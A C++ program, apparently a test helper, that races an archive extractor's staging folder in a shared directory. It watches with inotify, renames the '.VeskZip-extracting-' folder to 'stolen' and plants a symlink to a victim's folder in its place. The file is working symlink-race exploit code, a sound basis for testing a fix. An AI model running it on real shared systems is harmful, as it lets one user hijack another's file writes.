// Another user's attack on a shared folder: waits for a staging folder to appear in it,
// renames it to "stolen" and puts a link to the victim's folder in its place. Prints
// "watching" once it waits and "swapped" once it has done it; ends with 1 after 60 s without.

#include <cstdio>
#include <cstring>
#include <poll.h>
#include <string>
#include <sys/inotify.h>
#include <unistd.h>

int main(int argc, char** argv)
{
	if (argc != 3)
		return 2;
	std::string shared = argv[1], victim = argv[2];
	int watch = inotify_init1(IN_CLOEXEC);
	if (watch < 0 || inotify_add_watch(watch, shared.c_str(), IN_CREATE | IN_MOVED_TO) < 0)
		return 2;
	printf("watching\n");
	fflush(stdout);
	alignas(inotify_event) char buffer[4096];
	struct pollfd ready = {watch, POLLIN, 0};
	while (poll(&ready, 1, 60'000) > 0) {
		ssize_t got = read(watch, buffer, sizeof buffer);
		for (char* at = buffer; got > 0 && at < buffer + got;) {
			auto* event = reinterpret_cast<inotify_event*>(at);
			at += sizeof(inotify_event) + event->len;
			if (event->len == 0 || strncmp(event->name, ".VeskZip-extracting-", 20) != 0)
				continue;
			std::string name = shared + "/" + event->name;
			if (rename(name.c_str(), (shared + "/stolen").c_str()) != 0
				|| symlink(victim.c_str(), name.c_str()) != 0) {
				perror("swap");
				return 1;
			}
			printf("swapped\n");
			return 0;
		}
	}
	return 1;
}
